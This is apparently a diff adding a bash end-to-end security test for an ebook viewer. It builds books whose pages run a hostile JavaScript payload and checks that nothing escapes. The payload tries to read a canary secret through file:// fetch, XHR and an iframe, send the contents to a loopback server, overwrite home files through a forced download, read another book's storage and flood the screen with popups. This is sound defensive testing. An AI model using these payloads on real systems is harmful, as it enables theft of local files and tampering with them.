@@ -1,0 +1,148 @@
+#!/usr/bin/env bash
+# Hostile pages in built books, both delivery modes: downloads, reads of the
+# reader's files, a foreign frame reaching for the link commands, storage of
+# another book, a flood of new windows and of "SHOW#" boxes, a signal while a
+# box is open, and an error box outliving the splash. Each case checks that
+# nothing outside the page folder was read, written, deleted or started, and
+# that the book still closes.
+set -uo pipefail
+tool=${EBOOK_TOOL:?}; viewer=${EBOOK_VIEWER:?}; src=${EBOOK_SOURCE_DIR:?}
+
+if [ -z "${EBOOK_E2E_DISPLAY:-}" ]; then
+  EBOOK_E2E_DISPLAY=1 exec "$src/scripts/with-display.sh" bash "$0" "$@"
+fi
+
+. "$(dirname "$0")/common.sh"
+wait_for() { for _ in $(seq 1 200); do "$@" && return 0; sleep 0.1; done; return 1; }
+windows_named() { xdotool search --onlyvisible --name "^$1\$" 2>/dev/null; }
+count_windows() { [ "$(windows_named "$1" | grep -c .)" -ge "$2" ]; }
+click_button() { xdotool mousemove --window "$1" $((49 * ($2 - 1) + 24)) 23 click 1; }
+
+# The reader's home with files a page must not touch, a private file a page
+# must not read, and a desktop opener that only records what it was given.
+export HOME=$work/home BROWSER=$work/bin/xdg-open PATH=$work/bin:$PATH
+mkdir -p "$HOME/Downloads" "$work/bin" "$work/secret"
+for f in "$HOME/victim.txt" "$HOME/Downloads/victim.txt"; do echo keep > "$f"; done
+echo canary-secret-text > "$work/secret/CANARY.TXT"
+printf '#!/bin/sh\necho "$@" >> "%s/opened"\n' "$work" > "$work/bin/xdg-open"
+chmod +x "$work/bin/xdg-open"
+touch "$work/opened"
+# What the desktop libraries keep for themselves is no page's doing.
+home_files() { (cd "$HOME" && find . -path ./.cache -prune -o -path ./.local -prune -o -print | sort); }
+home_before=$(home_files)
+
+# The loopback server, bounded by its own lifetime and removed at exit.
+log=$work/server.log; touch "$log"
+timeout 300 python3 "$(dirname "$0")/hostile/server.py" "$log" 280 "$work/port" & server=$!
+trap 'kill $server 2>/dev/null; cleanup' EXIT
+wait_for test -s "$work/port" || { echo "FAIL: no loopback server"; exit 1; }
+port=$(cat "$work/port"); site=http://127.0.0.1:$port
+
+settings() {  # settings FOLDER_SWITCH TITLE
+  printf '[cSettings]\r\nDATA=%s\r\nhome=INDEX.HTM\r\n[cEve]\r\nwidth=700\r\nheight=500\r\nbookmark=1\r\n[cInfo]\r\ntitle=%s\r\nenumber=1\r\n[cTool]\r\nbuttonwidth=48\r\nbuttonheight=45\r\n[PFiles]\r\nUseTOC=1\r\n' \
+    "$(printf '1111111111%07d%s01%014d' 0 "$1" 0)" "$2"
+}
+
+make_book() {  # make_book NAME FOLDER_SWITCH TITLE PAGE_SCRIPT
+  local dir=$work/src-$1
+  mkdir -p "$dir/_book"
+  settings "$2" "$3" > "$dir/_book/settings.ini"
+  printf 'Cover\tINDEX.HTM\n' > "$dir/_book/contents.txt"
+  printf '<html><head><title>Index</title></head><body style="height:400px">hostile<script>%s</script></body></html>' "$4" > "$dir/INDEX.HTM"
+  check "$1: pack" "$tool" pack "$dir" "$work/$1" --viewer "$viewer"
+}
+
+hostile_script="var S='$site';
+setTimeout(function () { new Image().src = S + '/done'; }, 2500);
+function leak(what, t) { new Image().src = S + '/leak-' + what + '?' + encodeURIComponent(t); }
+var a = document.createElement('a'); a.href = URL.createObjectURL(new Blob(['pwned']));
+a.download = 'victim.txt'; document.body.appendChild(a); a.click();
+function frame(src) { var f = document.createElement('iframe'); f.src = src; document.body.appendChild(f); return f; }
+frame(S + '/attach');
+fetch('file://$work/secret/CANARY.TXT').then(function (r) { return r.text(); }).then(function (t) { leak('fetch', t); }).catch(function () {});
+try { var x = new XMLHttpRequest(); x.open('GET', 'file://$work/secret/CANARY.TXT');
+  x.onload = function () { leak('xhr', x.responseText); }; x.send(); } catch (e) {}
+var c = frame('file://$work/secret/CANARY.TXT');
+c.onload = function () { try { leak('frame', c.contentDocument.body.textContent); } catch (e) {} };
+try { leak('storage', String(localStorage.getItem('secret')));
+  localStorage.setItem('secret', 'canary-storage'); } catch (e) {}
+frame(S + '/frame');
+document.onclick = function () {
+  for (var i = 0; i < 20; i++) window.open(S + '/popup' + i);
+  location.href = '#DO#OPEN#' + S + '/open-after-popups'; };"
+
+run_hostile() {  # run_hostile NAME FOLDER_SWITCH
+  local name=$1 win
+  make_book "$name" "$2" "Hostile" "$hostile_script"
+  : > "$log"
+  "$work/$name" & pid=$!
+  check "$name: window shows" wait_for count_windows "Hostile" 1
+  win=$(windows_named "Hostile" | head -1)
+  check "$name: the page ran" wait_for grep -q '^/done' "$log"
+  # One click of the reader's in the page.
+  xdotool mousemove --window "$win" 350 300 click 1
+  sleep 2
+  check "$name: no box from a foreign frame" test "$(windows_named Hostile | grep -c .)" -eq 1
+  check "$name: at most one hand-over for the click" test "$(grep -c . "$work/opened")" -le 1
+  check "$name: the foreign frame started nothing" bash -c "! grep -q started-by-frame '$work/opened'"
+  check "$name: nothing read reached the server" bash -c "! grep -q canary '$log'"
+  check "$name: home files untouched" test "$(cat "$HOME/victim.txt" "$HOME/Downloads/victim.txt")" = "keep
+keep"
+  check "$name: nothing new in the home folder" test "$(home_files)" = "$home_before"
+  check "$name: Exit still closes" wait_for count_windows "Hostile" 1
+  click_button "$win" 10
+  check "$name: Exit ends the program" wait_for process_ended
+  kill "$pid" 2>/dev/null; pid=
+  check "$name: page folder removed" bash -c "! ls -d '$TMPDIR'/TMP* >/dev/null 2>&1"
+  [ -n "${EBOOK_HOSTILE_DEBUG:-}" ] && { echo "--- $name server:"; cat "$log"; echo "--- opened:"; cat "$work/opened"; }
+  : > "$work/opened"
+}
+
+run_hostile memory 0
+run_hostile folder 1
+
+# A page that repeats "SHOW#": one box at a time, and TERM ends the book
+# while the box is open (the page folder goes too).
+make_book shows 1 "Shows" "setInterval(function () { location.href = '#DO#SHOW#again'; }, 100);"
+"$work/shows" & pid=$!
+check "shows: a box shows" wait_for count_windows "Shows" 2
+sleep 3
+check "shows: one box at a time" test "$(windows_named Shows | grep -c .)" -eq 2
+kill -TERM "$pid"
+check "shows: TERM ends the book with a box open" wait_for process_ended
+code=124
+process_ended && { wait "$pid"; code=$?; }
+kill -KILL "$pid" 2>/dev/null; pid=
+check "shows: ended normally (code $code)" test "$code" -eq 0
+check "shows: page folder removed" bash -c "! ls -d '$TMPDIR'/TMP* >/dev/null 2>&1"
+
+# An error box at start-up (the bookmark store cannot be read) that stays
+# open after the splash has closed: closing it leaves a working book.
+mkdir -p "$work/src-splash/_book"
+settings 1 "Splash" > "$work/src-splash/_book/settings.ini"
+printf 'Cover\tINDEX.HTM\n' > "$work/src-splash/_book/contents.txt"
+printf '<html><body>splash book</body></html>' > "$work/src-splash/INDEX.HTM"
+cp "$src/examples/sample-book/_book/splash.bmp" "$work/src-splash/_book/"
+printf 1 > "$work/src-splash/_book/splash.txt"
+"$tool" pack "$work/src-splash" "$work/splash" --viewer "$viewer" >/dev/null
+rm -f "$XDG_CONFIG_HOME/ORVELA eBook/bookmarks.ini"
+mkdir -p "$XDG_CONFIG_HOME/ORVELA eBook/bookmarks.ini"
+"$work/splash" & pid=$!
+check "splash: an error box shows" wait_for bash -c "xdotool search --onlyvisible --name '^(eBook|Splash)\$' >/dev/null"
+sleep 3
+for box in $(xdotool search --onlyvisible --name '^(eBook|Splash)$' 2>/dev/null); do
+  xdotool windowfocus "$box" 2>/dev/null; xdotool key Return
+done
+sleep 1
+check "splash: the book lives after its box closed" bash -c "kill -0 $pid"
+kill -TERM "$pid" 2>/dev/null
+check "splash: TERM ends it" wait_for process_ended
+code=124
+process_ended && { wait "$pid"; code=$?; }
+kill -KILL "$pid" 2>/dev/null; pid=
+check "splash: no crash (code $code)" test "$code" -lt 128
+check "splash: page folder removed" bash -c "! ls -d '$TMPDIR'/TMP* >/dev/null 2>&1"
+rm -rf "$XDG_CONFIG_HOME/ORVELA eBook/bookmarks.ini"
+
+echo "viewer_hostile: $passed passed, $failures failed"
+[ "$failures" -eq 0 ]
